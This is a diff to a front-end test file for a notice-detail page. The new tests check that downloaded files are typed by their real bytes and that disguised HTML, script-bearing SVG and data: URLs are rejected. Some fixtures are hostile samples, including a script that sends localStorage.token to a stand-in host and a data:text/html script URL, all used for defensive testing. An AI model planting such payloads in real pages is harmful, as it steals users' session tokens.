@@ -3,6 +3,7 @@ import { mountPage, scripted } from '@/testing'
 import { ok, refused, signIn } from '@/common/workbench-fixtures'
 
 const DETAIL = '/subpackages/notice/pages/notice-detail'
+const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13])
 const GET = 'GET /backlog/notice/getDetailById'
 
 const notice = {
@@ -71,8 +72,8 @@ describe('notice details', () => {
   })
 
   it('saves a picture to the album and opens a document in the viewer', async () => {
-    scripted.on('GET /a.png', { status: 200, text: 'png' })
-    scripted.on('GET /a.pdf', { status: 200, text: 'pdf' })
+    scripted.on('GET /a.png', { status: 200, bytes: PNG, headers: { 'content-type': 'text/html' } })
+    scripted.on('GET /a.pdf', { status: 200, text: '%PDF-1.4', headers: { 'content-type': 'text/html' } })
     const m = await open()
     const actions = () => document.querySelectorAll<HTMLButtonElement>('.files__action')
     await m.top().find('.notice-detail__download').trigger('click')
@@ -80,11 +81,59 @@ describe('notice details', () => {
     actions()[0].click()
     await m.settle()
     expect(m.feedback.calls[0]).toMatchObject({ type: 'loading', title: '正在读取数据...', mask: true })
-    expect(m.files.saved).toHaveLength(1)
+    // typed as what the bytes are, never as the server said
+    expect(m.files.saved).toEqual([{ filePath: expect.any(String), type: 'image/png' }])
     expect(m.feedback.toasts()).toEqual(['保存成功'])
     actions()[1].click()
     await m.settle()
-    expect(m.files.opened).toEqual([{ filePath: expect.any(String), showMenu: true }])
+    expect(m.files.opened).toEqual([
+      { filePath: expect.any(String), showMenu: true, type: 'application/pdf' },
+    ])
+  })
+
+  it.each([
+    [
+      'a "picture" that is really a page',
+      0,
+      '<html><script>fetch("//x.invalid/?"+localStorage.token)</script>',
+    ],
+    [
+      'a "picture" that is SVG with a script',
+      0,
+      '<svg xmlns="http://www.w3.org/2000/svg"><script>x()</script></svg>',
+    ],
+    ['a "picture" that is plain text', 0, 'just words'],
+    ['a document that is a page', 1, '<!doctype html><p>登录已过期</p>'],
+    ['a document that is unknown bytes', 1, new Uint8Array([0, 1, 2, 3, 0xfe])],
+  ])('%s: "文件类型不支持", neither saved nor opened', async (_n, at, body) => {
+    const reply = typeof body === 'string' ? { status: 200, text: body } : { status: 200, bytes: body }
+    scripted.on('GET /a.png', { ...reply, headers: { 'content-type': 'image/png' } })
+    scripted.on('GET /a.pdf', { ...reply, headers: { 'content-type': 'application/pdf' } })
+    const m = await open()
+    await m.top().find('.notice-detail__download').trigger('click')
+    await m.settle()
+    document.querySelectorAll<HTMLButtonElement>('.files__action')[at]!.click()
+    await m.settle()
+    expect(m.feedback.toasts()).toEqual(['文件类型不支持'])
+    expect(m.feedback.current()?.kind).not.toBe('loading')
+    expect(m.files.saved).toEqual([])
+    expect(m.files.opened).toEqual([])
+  })
+
+  it('an attachment whose address is not http(s) is never fetched: "保存失败"', async () => {
+    const m = await open(
+      ok({
+        ...notice,
+        noticeAnnex: [{ id: 9, fileDesc: 'x', contentValue: 'data:text/html,<script>x()</script>' }],
+      }),
+    )
+    await m.top().find('.notice-detail__download').trigger('click')
+    await m.settle()
+    document.querySelector<HTMLButtonElement>('.files__action')!.click()
+    await m.settle()
+    expect(scripted.count((r) => r.kind === 'download')).toBe(0)
+    expect(m.feedback.toasts()).toEqual(['保存失败'])
+    expect(m.files.opened).toEqual([])
   })
 
   it.each([
